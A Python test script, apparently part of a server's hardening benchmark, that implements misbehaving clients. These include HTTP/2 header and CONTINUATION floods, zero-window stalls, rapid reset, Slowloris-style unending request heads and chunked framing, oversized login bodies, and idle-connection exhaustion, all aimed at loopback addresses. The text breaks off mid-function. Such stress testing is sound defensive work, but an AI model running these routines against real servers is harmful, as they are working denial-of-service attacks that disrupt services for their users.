#!/usr/bin/env python3
"""Misbehaving clients for bench/hostile.sh: each attack of the script, one
mode here. Every mode talks TLS (heads and framing also plain TCP) to a
loopback address only, is bounded in count and in time, and stops by
itself. HTTP/2 is spoken through python3-h2
(Debian package python3-h2), websockets by hand.

  hostile_clients.py headers HOST PORT CONNS STREAMS HOLD LIST_BYTES
      CONNS HTTP/2 connections, each opening STREAMS streams whose header
      list is about LIST_BYTES as HPACK counts it (one 4 KB field of the
      dynamic table referenced again and again, so a few hundred bytes on the
      wire), none of them ending its request; the last stream of each
      connection sends HEADERS without END_HEADERS and never a CONTINUATION.
      Prints "ready" when everything is sent, holds HOLD seconds reading and
      dropping whatever comes, then "still-open K/CONNS".

  hostile_clients.py zerowindow HOST PORT CONNS REQS PATH WATCH
      CONNS HTTP/2 connections with SETTINGS_INITIAL_WINDOW_SIZE 0, each
      sending REQS GET PATH requests and never opening a window; half of them
      answer the server's PINGs, half answer nothing. Prints "ready", then
      every 5 s "t=S alive-pinging K/N alive-silent K/N" until every
      connection is gone or WATCH seconds have passed.

  hostile_clients.py resets HOST PORT CONNS STREAMS SECONDS TOKEN_FILE
      CONNS HTTP/2 connections that, for SECONDS seconds, open STREAMS
      requests to a router-backed route (a host lookup of a new name each
      time) and reset every one of them at once (RST_STREAM CANCEL), round
      after round; a connection the server ends is opened again. Prints
      "ready" after the first round, then the requests sent and the
      connections used.

  hostile_clients.py streams HOST PORT HOG_TOKEN_FILE OTHER_TOKEN_FILE N HOLD
      One viewer (the hog's token) opens up to N live streams and never
      reads them; then a second viewer opens one and reads two frames.
      Prints "hog admitted K/N (first refusal: STATUS)", "other: STATUS,
      F frames", holds HOLD seconds, closes everything.

  hostile_clients.py heads HOST PORT CONNS LINE_BYTES HOLD [plain]
      CONNS HTTP/1.1 connections from 250 loopback addresses, each sending
      "GET /health", a Host field and one field line of LINE_BYTES that
      never ends (no blank line), then holding. Prints "ready" once 200 are
      sent, "sent" with how many were sent whole, holds HOLD seconds, then
      "still-open K/CONNS". With "plain", over plain TCP (an agent serving
      plain HTTP) instead of TLS.

  hostile_clients.py framing HOST PORT CONNS KIND BYTES HOLD [plain]
      CONNS chunked POST /api/auth/login requests from 250 loopback
      addresses, each sending its head and then, never ending it, BYTES of
      one framing element: KIND "ext" a chunk extension ("1;" and a long
      name), "zeros" a size line of leading zeros, "trailer" a trailer field
      after the last chunk. Prints "ready" once 200 are sent, "sent" with how
      many were sent whole and the answers of those cut short, holds HOLD
      seconds, then "still-open K/CONNS".

  hostile_clients.py bodies HOST PORT CONNS BYTES PATH [HEALTH]
      CONNS HTTP/1.1 POST PATH requests announcing Content-Length BYTES,
      sent at once; with HEALTH absent (or 0) every body stops one byte short
      until all are there, then they are finished together. With HEALTH 1,
      GET /health is timed on a connection of its own every 0.2 s meanwhile.
      Prints "ready", then the statuses and the /health times.

  hostile_clients.py keepalive HOST PORT CONNS OTHER_ADDR HOLD
      CONNS keep-alive connections of HOST's address, each one GET /health
      and then silence; then a client bound to OTHER_ADDR asks for /health
      (three tries): prints the status and time of each, holds HOLD seconds.

  hostile_clients.py silent HOST PORT CONNS SECONDS OTHER_ADDR
      CONNS TCP connections to the TLS port that send nothing (those the
      server closes are opened again, once a second); meanwhile, every 0.5 s
      for SECONDS, a client bound to OTHER_ADDR asks for /health: prints the
      answers out of the tries.

  hostile_clients.py idle HOST PORT CONNS PID
      CONNS TLS connections over HTTP/1.1, then CONNS over HTTP/2, each after
      one GET /health, held idle; prints the growth of process PID's resident
      memory per connection of each kind.

  hostile_clients.py h2fetch HOST PORT TOKEN_FILE N CONNS PATH
      One GET PATH alone (the reference), then N more over CONNS HTTP/2
      connections at once, each read whole: prints how many were whole (the
      reference's size and valid JSON).

  hostile_clients.py stall HOST PORT TOKEN_FILE CONNS PATH HOLD
      CONNS HTTP/1.1 connections with a small receive buffer, each sending
      GET PATH and reading nothing; holds HOLD seconds.

  hostile_clients.py logins HOST PORT PID ROUNDS
      Anonymous POST /api/auth/login bodies of 16 MiB of small values, eight
      at once from eight addresses (127.0.2.x): lists ("[[],[],...]"),
      zeros ("[0,0,...]"), an object of 1.3 million members with a username
      and a password, and the same with a 16 MiB list of lists as one member,
      two of each; ROUNDS such rounds. Then one address spends its attempts
      with small wrong logins and sends eight such bodies more at once. Prints
      per round the statuses, the time to the last answer, the CPU time and
      peak RSS of process PID meanwhile.

  hostile_clients.py h2hold HOST PORT TOKEN_FILE CONNS STREAMS PATH WINDOW HOLD
      CONNS HTTP/2 connections (one process each), each opening STREAMS
      GET PATH with a stream window of WINDOW: 0 never opened, 1 opened
      again by one byte a stream every 0.2 s (a dribble). Prints "ready",
      holds HOLD seconds, then closes every connection and prints the
      answers begun and the bytes taken.

  hostile_clients.py h2cancel HOST PORT TOKEN_FILE STREAMS PATH SECONDS PID
      STREAMS GET PATH on one HTTP/2 connection, each reset (CANCEL) once its
      first DATA has come; prints process PID's CPU time over them (the
      cancels and 3 s after). Then, for SECONDS, a rapid reset: rounds of
      100 streams of PATH opened and reset at once, while GET /health is
      timed every 0.1 s on a connection of its own; prints those times.

Modes that take a second address bind that client there (OTHER_ADDR must be
a loopback address too; 127.0.0.2 works on Linux without setup).
"""
import base64
import ipaddress
import json
import os
import select
import socket
import ssl
import struct
import sys
import threading
import time

try:
    import h2.config
    import h2.connection
    import h2.events
    import h2.exceptions
    import h2.settings
except ImportError:
    sys.exit("hostile_clients: python3-h2 is missing (apt-get install -y python3-h2)")


def loopback(host):
    try:
        return ipaddress.ip_address(socket.gethostbyname(host)).is_loopback
    except (OSError, ValueError):
        return False


_contexts = {}


def tls_context(alpn):
    # One context per protocol: building one per connection costs more than
    # the handshake when thousands are opened.
    if alpn not in _contexts:
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE  # the agent's own self-signed certificate
        ctx.set_alpn_protocols([alpn])
        _contexts[alpn] = ctx
    return _contexts[alpn]


def tls_socket(host, port, alpn, timeout=10.0, source=None, rcvbuf=None):
    if rcvbuf is None:
        raw = socket.create_connection((host, port), timeout=timeout,
                                       source_address=(source, 0) if source else None)
    else:
        # The receive buffer must be set before the connection is made to
        # keep the window small.
        raw = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        raw.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
        raw.settimeout(timeout)
        if source:
            raw.bind((source, 0))
        raw.connect((host, port))
    s = tls_context(alpn).wrap_socket(raw, server_hostname=host)
    if alpn == "h2" and s.selected_alpn_protocol() != "h2":
        raise RuntimeError("the server did not agree to h2")
    return s


def h2_connection(initial_window=None):
    cfg = h2.config.H2Configuration(client_side=True, header_encoding=None, validate_outbound_headers=False,
                                    normalize_outbound_headers=False, validate_inbound_headers=False)
    conn = h2.connection.H2Connection(config=cfg)
    if initial_window is not None:
        conn.local_settings = h2.settings.Settings(
            client=True, initial_values={h2.settings.SettingCodes.INITIAL_WINDOW_SIZE: initial_window})
    conn.initiate_connection()
    return conn


def handshake(s, conn, timeout=5.0):
    """Sends the preface and waits for the server's SETTINGS (so that its
    stream limit is known); acknowledges them."""
    s.sendall(conn.data_to_send())
    deadline = time.monotonic() + timeout
    s.settimeout(1.0)
    while time.monotonic() < deadline:
        try:
            data = s.recv(65536)
        except (socket.timeout, ssl.SSLWantReadError):
            continue
        if not data:
            raise ConnectionError("closed during the handshake")
        events = conn.receive_data(data)
        s.sendall(conn.data_to_send())
        if any(isinstance(e, h2.events.RemoteSettingsChanged) for e in events):
            return
    raise TimeoutError("no SETTINGS from the server")


def request_headers(host, port, path, extra=()):
    return [(b":method", b"GET"), (b":scheme", b"https"), (b":authority", f"{host}:{port}".encode()),
            (b":path", path.encode())] + list(extra)


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def drain(s, seconds):
    """Reads and drops bytes for up to seconds; False once the peer closed."""
    deadline = time.monotonic() + seconds
    s.settimeout(0.5)
    while time.monotonic() < deadline:
        try:
            if not s.recv(65536):
                return False
        except (socket.timeout, ssl.SSLWantReadError):
            continue
        except (OSError, ssl.SSLError):
            return False
    return True


# ---- (a) large header lists that never end their request ---------------------

def headers_attack(host, port, conns, streams, hold, list_bytes):
    pad = (b"x-pad", b"a" * 4000)  # 4037 bytes as HPACK counts it: fits the 4096-byte table
    reps = max(1, list_bytes // (len(pad[0]) + len(pad[1]) + 32))
    opened = []
    lock = threading.Lock()

    def one():
        s = tls_socket(host, port, "h2")
        conn = h2_connection()
        handshake(s, conn)
        headers = request_headers(host, port, "/health") + [pad] * reps
        for i in range(streams - 1):
            sid = conn.get_next_available_stream_id()
            conn.send_headers(sid, headers, end_stream=False)
            s.sendall(conn.data_to_send())
        # The last stream: a header block that never ends. h2 knows nothing of
        # it; from here on the connection is only read and dropped.
        sid = conn.get_next_available_stream_id()
        block = conn.encoder.encode(headers)
        s.sendall(frame(0x1, 0x0, sid, block[: min(len(block), 16384)]))
        with lock:
            opened.append(s)

    threads = [threading.Thread(target=one_safe, args=(one,)) for _ in range(conns)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(f"ready ({len(opened)}/{conns} connections, {streams} streams each, header list {reps * 4037} bytes)",
          flush=True)

    alive = [True] * len(opened)

    def hold_one(i, s):
        alive[i] = drain(s, hold)

    holders = [threading.Thread(target=hold_one, args=(i, s)) for i, s in enumerate(opened)]
    for t in holders:
        t.start()
    for t in holders:
        t.join()
    print(f"still-open {sum(alive)}/{conns}", flush=True)
    for s in opened:
        s.close()


def one_safe(f):
    try:
        f()
    except Exception as e:  # one connection's failure is reported, the others go on
        print(f"connection failed: {e}", flush=True)


# ---- (b) a zero window that never opens -----------------------------------------

def zerowindow_attack(host, port, conns, reqs, path, watch):
    gone = {}  # index -> seconds until the connection ended
    start = time.monotonic()
    lock = threading.Lock()
    started = []

    def one(i, pong):
        try:
            s = tls_socket(host, port, "h2")
            conn = h2_connection(initial_window=0)
            handshake(s, conn)
            for _ in range(reqs):
                sid = conn.get_next_available_stream_id()
                conn.send_headers(sid, request_headers(host, port, path), end_stream=True)
            s.sendall(conn.data_to_send())
        except Exception as e:
            print(f"connection failed: {e}", flush=True)
            with lock:
                gone[i] = 0.0
            return
        with lock:
            started.append(i)
        s.settimeout(1.0)
        while time.monotonic() - start < watch:
            try:
                data = s.recv(65536)
            except (socket.timeout, ssl.SSLWantReadError):
                continue
            except (OSError, ssl.SSLError):
                break
            if not data:
                break
            try:
                events = conn.receive_data(data)
            except h2.exceptions.ProtocolError:
                break
            if any(isinstance(e, h2.events.ConnectionTerminated) for e in events):
                break
            if pong:
                out = conn.data_to_send()  # PING and SETTINGS acknowledgements; never a window
                if out:
                    s.sendall(out)
        else:
            s.close()
            return
        with lock:
            gone[i] = time.monotonic() - start
        s.close()

    threads = [threading.Thread(target=one, args=(i, i % 2 == 0), daemon=True) for i in range(conns)]
    for t in threads:
        t.start()
    time.sleep(1)
    print(f"ready ({conns} connections, {reqs} requests each, window 0)", flush=True)
    pinging = [i for i in range(conns) if i % 2 == 0]
    silent = [i for i in range(conns) if i % 2 == 1]
    while True:
        time.sleep(5)
        t = time.monotonic() - start
        with lock:
            ap = sum(1 for i in pinging if i not in gone)
            asil = sum(1 for i in silent if i not in gone)
        print(f"t={t:.0f}s alive-pinging {ap}/{len(pinging)} alive-silent {asil}/{len(silent)}", flush=True)
        if ap + asil == 0 or t >= watch:
            break
    with lock:
        if gone:
            print(f"last gone after {max(gone.values()):.0f}s", flush=True)


# ---- (c) requests to a hung router, reset at once --------------------------------

def resets_attack(host, port, conns, streams, seconds, token):
    counts = {"sent": 0, "connections": 0, "closed": 0}
    lock = threading.Lock()
    ready = threading.Event()
    auth = (b"authorization", b"Bearer " + token.encode())
    deadline = time.monotonic() + seconds

    def session(c, n):
        """One connection, round after round until the deadline or until the
        server ends it; returns the requests sent."""
        s = tls_socket(host, port, "h2")
        conn = h2_connection()
        handshake(s, conn)
        with lock:
            counts["connections"] += 1
        s.settimeout(10)
        try:
            while time.monotonic() < deadline:
                sent = 0
                for _ in range(streams):
                    try:
                        sid = conn.get_next_available_stream_id()
                        path = f"/api/diagnostics/lookup?host=c{c}-{n}.test"
                        conn.send_headers(sid, request_headers(host, port, path, [auth]), end_stream=True)
                        conn.reset_stream(sid, error_code=0x8)  # CANCEL, at once
                    except h2.exceptions.TooManyStreamsError:
                        break
                    sent += 1
                    n += 1
                s.sendall(conn.data_to_send())
                with lock:
                    counts["sent"] += sent
                ready.set()
                # Read what came back, so that the server is never stuck on us.
                while s.pending() or select.select([s], [], [], 0)[0]:
                    try:
                        data = s.recv(65536)
                    except ssl.SSLWantReadError:
                        break
                    if not data:
                        raise ConnectionError("closed")
                    conn.receive_data(data)
                time.sleep(0.01)
        except (h2.exceptions.ProtocolError, h2.exceptions.NoAvailableStreamIDError, ConnectionError, OSError,
                ssl.SSLError):
            with lock:
                counts["closed"] += 1  # ended by the server (GOAWAY, reset flood protection) or worn out
        finally:
            s.close()
        return n

    def one(c):
        n = 0
        while time.monotonic() < deadline:
            try:
                n = session(c, n)
            except (OSError, ConnectionError, TimeoutError, RuntimeError) as e:
                print(f"connection failed: {e}", flush=True)
                time.sleep(0.5)

    threads = [threading.Thread(target=one, args=(c,)) for c in range(conns)]
    for t in threads:
        t.start()
    if ready.wait(10):
        print(f"ready ({conns} at a time, {streams} reset streams a round)", flush=True)
    for t in threads:
        t.join()
    print(f"sent and reset {counts['sent']} requests over {counts['connections']} connections "
          f"({counts['closed']} ended by the server)", flush=True)


# ---- (d) one viewer holding live streams -------------------------------------------

def ws_open(host, port, token):
    s = tls_socket(host, port, "http/1.1")
    key = base64.b64encode(os.urandom(16)).decode()
    s.sendall((f"GET /api/stream HTTP/1.1\r\nHost: {host}:{port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
               f"Sec-WebSocket-Key: {key}\r\nSec-WebSocket-Version: 13\r\nAuthorization: Bearer {token}\r\n\r\n")
              .encode())
    head = b""
    while b"\r\n\r\n" not in head:
        chunk = s.recv(1)
        if not chunk:
            raise ConnectionError("closed before the answer")
        head += chunk
    return s, int(head.split(b" ", 2)[1])


def ws_frame(s):
    def exactly(n):
        b = b""
        while len(b) < n:
            chunk = s.recv(n - len(b))
            if not chunk:
                raise ConnectionError("closed")
            b += chunk
        return b

    h = exactly(2)
    n = h[1] & 0x7F
    if n == 126:
        n = struct.unpack(">H", exactly(2))[0]
    elif n == 127:
        n = struct.unpack(">Q", exactly(8))[0]
    return exactly(n)


def streams_attack(host, port, hog, other, n, hold):
    held, first_refusal = [], None
    for _ in range(n):
        s, status = ws_open(host, port, hog)
        if status == 101:
            held.append(s)  # never read
        else:
            first_refusal = first_refusal or status
            s.close()
    print(f"hog admitted {len(held)}/{n} (first refusal: {first_refusal or 'none'})", flush=True)
    frames = 0
    try:
        s, status = ws_open(host, port, other)
        if status == 101:
            s.settimeout(10)
            for _ in range(2):
                ws_frame(s)
                frames += 1
        s.close()
    except (OSError, ConnectionError) as e:
        status = f"failed ({e})"
    print(f"other: {status}, {frames} frames", flush=True)
    print("ready", flush=True)
    time.sleep(hold)
    for s in held:
        s.close()


# ---- helpers of the HTTP/1.1 attacks -----------------------------------------------

def pool(n, workers, job, deadline):
    """Runs job(i) for i in range(n) on a few threads until the deadline;
    returns the results (None for a job that failed or was not run)."""
    results = [None] * n
    nxt = [0]
    lock = threading.Lock()
    errors = []

    def work():
        while time.monotonic() < deadline:
            with lock:
                i = nxt[0]
                if i >= n:
                    return
                nxt[0] += 1
            try:
                results[i] = job(i)
            except Exception as e:  # counted; the others go on
                with lock:
                    errors.append(e)

    threads = [threading.Thread(target=work, daemon=True) for _ in range(min(workers, n))]
    for t in threads:
        t.start()
    for t in threads:
        t.join(max(0.0, deadline - time.monotonic()) + 1)
    if errors:
        print(f"{len(errors)} connection(s) failed, the first: {errors[0]!r}", flush=True)
    return results


def read_head(s, limit=65536):
    """Reads an HTTP/1.1 answer head; returns (status, fields dict, body bytes read so far)."""
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = s.recv(16384)
        if not chunk:
            raise ConnectionError("closed before the answer")
        data += chunk
        if len(data) > limit:
            raise ConnectionError("answer head too large")
    head, _, rest = data.partition(b"\r\n\r\n")
    lines = head.split(b"\r\n")
    fields = {}
    for line in lines[1:]:
        name, _, value = line.partition(b":")
        fields[name.strip().lower()] = value.strip()
    return int(lines[0].split(b" ", 2)[1]), fields, rest


def read_answer(s):
    """One answer with a Content-Length (or none); returns (status, body)."""
    status, fields, body = read_head(s)
    n = int(fields.get(b"content-length", b"0"))
    while len(body) < n:
        chunk = s.recv(65536)
        if not chunk:
            raise ConnectionError("closed inside the body")
        body += chunk
    return status, body


def get_health(host, port, source=None, timeout=5.0, alpn="http/1.1"):
    """A new TLS connection, one GET /health; returns (status, seconds)."""
    t0 = time.monotonic()
    s = tls_socket(host, port, alpn, timeout=timeout, source=source)
    try:
        s.sendall(f"GET /health HTTP/1.1\r\nHost: {host}:{port}\r\nConnection: close\r\n\r\n".encode())
        status, _ = read_answer(s)
    finally:
        s.close()
    return status, time.monotonic() - t0


def is_open(s):
    """False once the peer closed (or broke) the connection; reads nothing
    that waits (a TLS record that arrives is dropped)."""
    try:
        p = select.poll()  # select() cannot watch descriptors past 1024
        p.register(s, select.POLLIN)
        if not p.poll(0):
            return True
        s.setblocking(False)
        try:
            return s.recv(65536) != b""
        finally:
            s.setblocking(True)
    except (ssl.SSLWantReadError, BlockingIOError):
        return True
    except (OSError, ssl.SSLError, ValueError):
        return False


def close_all(socks):
    for s in socks:
        try:
            s.close()
        except OSError:
            pass


def stats(times):
    if not times:
        return "none"
    t = sorted(times)
    return (f"median {1000 * t[len(t) // 2]:.0f} ms, p90 {1000 * t[int(len(t) * 0.9)]:.0f} ms, "
            f"max {1000 * t[-1]:.0f} ms")


# ---- (e) request heads that never end ---------------------------------------------

def spread(i):
    """The loopback source address of client i: many addresses, so that the
    agent's share per address is not what an attack meets."""
    return f"127.0.1.{1 + i % 250}"


def plain_socket(host, port, timeout=10.0, source=None):
    return socket.create_connection((host, port), timeout=timeout, source_address=(source, 0) if source else None)


def spread_socket(host, port, i, plain):
    """The i-th connection of an attack spread over loopback addresses: plain TCP or TLS (HTTP/1.1)."""
    if plain:
        return plain_socket(host, port, timeout=15, source=spread(i))
    return tls_socket(host, port, "http/1.1", timeout=15, source=spread(i))


def hold_open(opened, conns, hold):
    """Holds the opened connections for hold seconds, says how many are still open, and closes them."""
    end = time.monotonic() + hold
    while time.monotonic() < end:
        time.sleep(1)
    print(f"still-open {sum(is_open(s) for s in opened)}/{conns} after {hold:.0f} s", flush=True)
    close_all(opened)


def heads_attack(host, port, conns, line_bytes, hold, plain=False):
    deadline = time.monotonic() + 60
    # One buffer, one write: the server gives a head 10 s, so the heads must
    # go out as fast as the client can encrypt them to be held all at once.
    payload = f"GET /health HTTP/1.1\r\nHost: {host}:{port}\r\nX-Long: ".encode() + b"a" * line_bytes
    answered = {}
    lock = threading.Lock()
    sent = [0]
    first = min(conns, 200)

    def one(i):
        s = spread_socket(host, port, i, plain)
        try:
            s.sendall(payload)
            with lock:
                sent[0] += 1
                if sent[0] == first:
                    # The script samples from here on, while the rest are sent.
                    print(f"ready ({first} heads sent, going on)", flush=True)
        except (OSError, ssl.SSLError):
            # The server gave up on the head (an answer, if any, is counted).
            try:
                s.settimeout(1)
                status, _, _ = read_head(s)
            except (OSError, ssl.SSLError, ConnectionError, ValueError, IndexError):
                status = "closed"
            with lock:
                answered[status] = answered.get(status, 0) + 1
            s.close()
            return None
        return s

    t0 = time.monotonic()
    opened = [s for s in pool(conns, 64, one, deadline) if s is not None]
    cut = ", ".join(f"{k}: {v}" for k, v in sorted(answered.items(), key=str))
    print(f"sent ({len(opened)}/{conns} heads of {line_bytes} bytes sent whole in {time.monotonic() - t0:.1f} s"
          f"{'; cut short: ' + cut if cut else ''})", flush=True)
    hold_open(opened, conns, hold)


# ---- (r) chunked framing that never ends --------------------------------------------

def framing_payload(host, port, kind, size):
    head = (f"POST /api/auth/login HTTP/1.1\r\nHost: {host}:{port}\r\nContent-Type: application/json\r\n"
            f"Transfer-Encoding: chunked\r\n\r\n").encode()
    if kind == "ext":
        return head + b"1;" + b"e" * size
    if kind == "zeros":
        return head + b"0" * size
    if kind == "trailer":
        return head + b"1\r\n{\r\n0\r\nX-Trailer: " + b"t" * size
    raise ValueError(f"unknown framing kind {kind!r}")


def framing_attack(host, port, conns, kind, size, hold, plain=False):
    deadline = time.monotonic() + 60
    payload = framing_payload(host, port, kind, size)
    answered = {}
    lock = threading.Lock()
    sent = [0]
    first = min(conns, 200)

    def one(i):
        s = spread_socket(host, port, i, plain)
        try:
            s.sendall(payload)
            with lock:
                sent[0] += 1
                if sent[0] == first:
                    print(f"ready ({first} requests sent, going on)", flush=True)
        except (OSError, ssl.SSLError):
            pass
        # A server that refuses the framing answers at once; one that holds
        # it answers nothing.
        try:
            s.settimeout(0.5)
            status, _, _ = read_head(s)
        except socket.timeout:
            s.settimeout(15)
            return s
        except (OSError, ssl.SSLError, ConnectionError, ValueError, IndexError):
            status = "closed"
        with lock:
            answered[status] = answered.get(status, 0) + 1
        s.close()
        return None

    t0 = time.monotonic()
    opened = [s for s in pool(conns, 64, one, deadline) if s is not None]
    got = ", ".join(f"{k}: {v}" for k, v in sorted(answered.items(), key=str))
    print(f"sent ({conns} requests with {size} bytes of {kind} in {time.monotonic() - t0:.1f} s; "
          f"held without an answer: {len(opened)}{'; answered: ' + got if got else ''})", flush=True)
    hold_open(opened, conns, hold)


# ---- (f, g) large bodies at once -----------------------------------------------------

def bodies_attack(host, port, conns, size, path, health):
    deadline = time.monotonic() + 90
    head = (f"POST {path} HTTP/1.1\r\nHost: {host}:{port}\r\nContent-Type: application/json\r\n"
            f"Content-Length: {size}\r\n\r\n").encode()
    chunk = b" " * 65536  # white space: a valid start of a JSON body however far it is read
    hold_last = not health
    barrier = threading.Barrier(conns, timeout=60) if hold_last else None
    outcome = {}
    lock = threading.Lock()
    done = threading.Event()
    health_times, health_fail = [], [0]

    def count(k):
        with lock:
            outcome[k] = outcome.get(k, 0) + 1

    def one(i):
        try:
            s = tls_socket(host, port, "http/1.1", timeout=60)
        except (OSError, ssl.SSLError) as e:
            count(f"no connection ({type(e).__name__})")
            if barrier:
                barrier.abort()
            return
        try:
            s.sendall(head)
            left = size - 1 if hold_last else size
            while left > 0:
                n = min(left, len(chunk))
                s.sendall(chunk[:n])
                left -= n
            if hold_last:
                try:
                    barrier.wait()
                except threading.BrokenBarrierError:
                    pass
                s.sendall(b" ")
            s.settimeout(30)
            status, _ = read_answer(s)
            count(status)
        except (OSError, ssl.SSLError, ConnectionError, ValueError, IndexError):
            # Cut off while sending: an answer sent early is read if it is there.
            try:
                s.settimeout(1)
                status, _, _ = read_head(s)
                count(f"{status} before the body's end")
            except (OSError, ssl.SSLError, ConnectionError, ValueError, IndexError):
                count("closed by the server")
            if barrier:
                barrier.abort()
        finally:
            s.close()

    def sample():
        while not done.is_set() and time.monotonic() < deadline:
            try:
                status, t = get_health(host, port, timeout=10)
                if status == 200:
                    health_times.append(t)
                else:
                    health_fail[0] += 1
            except (OSError, ssl.SSLError, ConnectionError, ValueError):
                health_fail[0] += 1
            time.sleep(0.2)

    sampler = threading.Thread(target=sample, daemon=True) if health else None
    if sampler:
        sampler.start()
    t0 = time.monotonic()
    threads = [threading.Thread(target=one, args=(i,), daemon=True) for i in range(conns)]
    for t in threads:
        t.start()
    print(f"ready ({conns} bodies of {size} bytes being sent{', the last byte held back until all are in' if hold_last else ''})",
          flush=True)
    for t in threads:
        t.join(max(0.0, deadline - time.monotonic()) + 1)
    elapsed = time.monotonic() - t0
    done.set()
    if sampler:
        sampler.join(12)
    print(f"answers after {elapsed:.1f} s: " + ", ".join(f"{k} x{v}" for k, v in sorted(outcome.items(), key=str)),
          flush=True)
    if health:
        print(f"/health while sending: {len(health_times)} answered, {health_fail[0]} failed; {stats(health_times)}",
              flush=True)


# ---- (h) idle keep-alive connections of one address -------------------------------------

def keepalive_attack(host, port, conns, other, hold):
    deadline = time.monotonic() + 90
    request = f"GET /health HTTP/1.1\r\nHost: {host}:{port}\r\n\r\n".encode()

    def one(i):
        s = tls_socket(host, port, "http/1.1", timeout=15)
        try:
            s.sendall(request)
            read_answer(s)
        except Exception:
            s.close()
            raise
        return s

    t0 = time.monotonic()
    held = [s for s in pool(conns, 16, one, deadline) if s is not None]
    alive = sum(is_open(s) for s in held)
    print(f"ready ({len(held)}/{conns} keep-alive connections from {host} after one /health each, "
          f"{alive} still open, {time.monotonic() - t0:.1f} s)", flush=True)
    for i in range(3):
        try:
            status, t = get_health(host, port, source=other, timeout=5)
            print(f"client from {other}, try {i + 1}: status {status} in {t:.3f} s", flush=True)
        except (OSError, ssl.SSLError, ConnectionError, ValueError) as e:
            print(f"client from {other}, try {i + 1}: failed ({type(e).__name__}: {e})", flush=True)
        time.sleep(1)
    time.sleep(hold)
    print(f"still-open {sum(is_open(s) for s in held)}/{conns}", flush=True)
    close_all(held)


# ---- (i) silent sockets on the TLS port ---------------------------------------------------

def silent_attack(host, port, conns, seconds, other):
    socks = []
    refused = [0]

    def fill(limit):
        end = time.monotonic() + limit
        while len(socks) < conns and time.monotonic() < end:
            try:
                socks.append(socket.create_connection((host, port), timeout=1))
            except OSError:
                refused[0] += 1
                time.sleep(0.05)

    t0 = time.monotonic()
    fill(20)
    print(f"ready ({len(socks)}/{conns} silent connections from {host} in {time.monotonic() - t0:.1f} s, "
          f"{refused[0]} connects failed)", flush=True)
    ok, tries, times, reopened = 0, 0, [], 0
    end = time.monotonic() + seconds
    last_fill = time.monotonic()
    while time.monotonic() < end:
        tries += 1
        try:
            status, t = get_health(host, port, source=other, timeout=2)
            if status == 200:
                ok += 1
                times.append(t)
        except (OSError, ssl.SSLError, ConnectionError, ValueError):
            pass
        if time.monotonic() - last_fill >= 1:
            # Keep the count up: the ones the server closed are opened again.
            gone = [s for s in socks if not is_open(s)]
            close_all(gone)
            gone = set(map(id, gone))
            socks[:] = [s for s in socks if id(s) not in gone]
            before = len(socks)
            fill(0.5)
            reopened += len(socks) - before
            last_fill = time.monotonic()
        time.sleep(0.5)
    print(f"/health from {other}: {ok}/{tries} answered over {seconds:.0f} s ({stats(times)}); "
          f"{reopened} silent connections reopened, {len(socks)} held at the end", flush=True)
    close_all(socks)


# ---- (j) memory of idle TLS connections -----------------------------------------------------

def cpu_seconds(pid):
    """The CPU time (user and system) of process pid so far, in seconds."""
    try:
        with open(f"/proc/{pid}/stat") as f:
            fields = f.read().rsplit(")", 1)[1].split()
        return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")
    except (OSError, IndexError, ValueError):
        return 0.0


def rss_kb(pid):
    try:
        with open(f"/proc/{pid}/status") as f:
            for line in f:
                if line.startswith("VmRSS:"):
                    return int(line.split()[1])
    except OSError:
        pass
    return 0


def idle_h1(host, port, source):
    """A TLS connection over HTTP/1.1 from source after one GET /health, left idle."""
    s = tls_socket(host, port, "http/1.1", timeout=15, source=source)
    s.sendall(f"GET /health HTTP/1.1\r\nHost: {host}:{port}\r\n\r\n".encode())
    read_answer(s)
    return s


def idle_h2(host, port, source):
    """A TLS connection over HTTP/2 from source after one GET /health, left idle."""
    s = tls_socket(host, port, "h2", timeout=15, source=source)
    conn = h2_connection()
    handshake(s, conn)
    sid = conn.get_next_available_stream_id()
    conn.send_headers(sid, request_headers(host, port, "/health"), end_stream=True)
    s.sendall(conn.data_to_send())
    s.settimeout(10)
    while True:
        data = s.recv(65536)
        if not data:
            raise ConnectionError("closed before the answer")
        events = conn.receive_data(data)
        out = conn.data_to_send()
        if out:
            s.sendall(out)
        if any(isinstance(e, h2.events.StreamEnded) for e in events):
            return s


def idle_attack(host, port, conns, pid):
    deadline = time.monotonic() + 120

    def h1(i):
        return idle_h1(host, port, spread(i))

    def h2c(i):
        return idle_h2(host, port, spread(i + conns))

    held = []
    print("ready", flush=True)
    for name, job in (("HTTP/1.1", h1), ("HTTP/2", h2c)):
        time.sleep(2)
        before = rss_kb(pid)
        socks = [s for s in pool(conns, 16, job, deadline) if s is not None]
        held += socks
        time.sleep(3)  # the answers' buffers given back
        after = rss_kb(pid)
        alive = sum(is_open(s) for s in socks)
        per = (after - before) / max(1, len(socks))
        print(f"{name}: {len(socks)}/{conns} idle connections ({alive} open), RSS {before // 1024} -> "
              f"{after // 1024} MB: {per:.1f} KB per connection", flush=True)
    close_all(held)


# ---- (k) whole streamed answers over HTTP/2 ---------------------------------------------------

def h2_fetch_many(host, port, path, token, n, timeout):
    """n GETs of path on one HTTP/2 connection, as many at a time as the
    server allows; returns a list of (status, body) (None for a stream that
    did not end)."""
    s = tls_socket(host, port, "h2", timeout=15)
    conn = h2_connection()
    handshake(s, conn, timeout=15)
    auth = [(b"authorization", b"Bearer " + token.encode())]
    bodies, status, ended = {}, {}, {}
    order = []
    deadline = time.monotonic() + timeout
    s.settimeout(1)

    def open_more():
        while len(order) < n and conn.open_outbound_streams < conn.remote_settings.max_concurrent_streams:
            sid = conn.get_next_available_stream_id()
            conn.send_headers(sid, request_headers(host, port, path, auth), end_stream=True)
            order.append(sid)
            bodies[sid] = []

    try:
        open_more()
        s.sendall(conn.data_to_send())
        while len(ended) < n and time.monotonic() < deadline:
            try:
                data = s.recv(262144)
            except (socket.timeout, ssl.SSLWantReadError):
                continue
            if not data:
                break
            for e in conn.receive_data(data):
                if isinstance(e, h2.events.ResponseReceived):
                    status[e.stream_id] = int(dict(e.headers).get(b":status", b"0"))
